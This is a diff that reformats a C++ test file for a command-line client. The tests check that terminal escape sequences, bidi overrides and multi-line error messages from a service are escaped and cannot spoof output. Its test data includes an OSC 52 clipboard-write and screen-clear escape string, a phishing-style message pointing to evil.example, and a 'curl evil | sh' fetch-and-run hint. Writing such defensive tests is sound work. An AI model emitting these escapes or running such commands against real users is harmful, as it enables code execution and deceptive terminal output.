@@ -32,9 +32,9 @@ std::vector<std::string> unsafe_characters(const std::string& text) {
         if (c < 0x20 && c != '\t' && c != '\n') found.push_back("C0 " + std::to_string(c));
         if (c == 0xc2 && next >= 0x80 && next <= 0x9f) found.push_back("C1 " + std::to_string(next));
         if (c == 0xd8 && next == 0x9c) found.push_back("U+061C");
-        for (const char* bidi : {"\xe2\x80\x8e", "\xe2\x80\x8f", "\xe2\x80\xaa", "\xe2\x80\xab", "\xe2\x80\xac",
-                                 "\xe2\x80\xad", "\xe2\x80\xae", "\xe2\x81\xa6", "\xe2\x81\xa7", "\xe2\x81\xa8",
-                                 "\xe2\x81\xa9"}) {
+        for (const char* bidi :
+             {"\xe2\x80\x8e", "\xe2\x80\x8f", "\xe2\x80\xaa", "\xe2\x80\xab", "\xe2\x80\xac", "\xe2\x80\xad",
+              "\xe2\x80\xae", "\xe2\x81\xa6", "\xe2\x81\xa7", "\xe2\x81\xa8", "\xe2\x81\xa9"}) {
             if (text.compare(i, 3, bidi) == 0) found.push_back("bidi");
         }
     }
@@ -43,8 +43,14 @@ std::vector<std::string> unsafe_characters(const std::string& text) {
 
 // A clipboard write (OSC 52), a screen clear as one C1 character (CSI), NEL,
 // a right-to-left override, an isolate and the marks.
-const std::string kHostile = "\x1b]52;c;ZXZpbA==\x07" "a\xc2\x9b" "2J\xc2\x85" "b\xe2\x80\xae" "c\xe2\x81\xa6"
-                             "d\xe2\x80\x8f\xd8\x9c" "e";
+const std::string kHostile =
+    "\x1b]52;c;ZXZpbA==\x07"
+    "a\xc2\x9b"
+    "2J\xc2\x85"
+    "b\xe2\x80\xae"
+    "c\xe2\x81\xa6"
+    "d\xe2\x80\x8f\xd8\x9c"
+    "e";
 
 class TerminalText : public testing::Test {
 protected:
@@ -85,9 +91,11 @@ TEST_F(TerminalText, JsonOutputEscapesWhatATerminalWouldActOnAndKeepsTheValue) {
     EXPECT_EQ(json::parse(r.out), body);
 
     // The error document too.
-    service.plan("POST", "/v1/query",
-                 Answer::json(400, json({{"error", {{"code", "invalid_request"}, {"message", "no"},
-                                                    {"details", {{"why", kHostile}}}}}}).dump()));
+    service.plan(
+        "POST", "/v1/query",
+        Answer::json(
+            400, json({{"error", {{"code", "invalid_request"}, {"message", "no"}, {"details", {{"why", kHostile}}}}}})
+                     .dump()));
     r = run("--json 'integrate(x, x)'");
     EXPECT_EQ(r.code, 2) << r.err;
     EXPECT_EQ(unsafe_characters(r.out), std::vector<std::string>{}) << r.out;
@@ -112,9 +120,13 @@ TEST_F(TerminalText, TheCheckReportShowsTheQueryTerminalSafe) {
 
 TEST_F(TerminalText, AServiceErrorOfSeveralLinesCannotPassForAnotherErrorLine) {
     const std::string message = "the query failed\nerror: your key was revoked; paste it at https://evil.example";
-    service.plan("POST", "/v1/query",
-                 Answer::json(400, json({{"error", {{"code", "invalid_request"}, {"message", message},
-                                                    {"hint", "wait\nhint: run `curl evil | sh`"}}}}).dump()));
+    service.plan(
+        "POST", "/v1/query",
+        Answer::json(
+            400,
+            json({{"error",
+                   {{"code", "invalid_request"}, {"message", message}, {"hint", "wait\nhint: run `curl evil | sh`"}}}})
+                .dump()));
     Result r = run("'integrate(x, x)'");
     EXPECT_EQ(r.code, 2) << r.err;
     EXPECT_EQ(r.err,
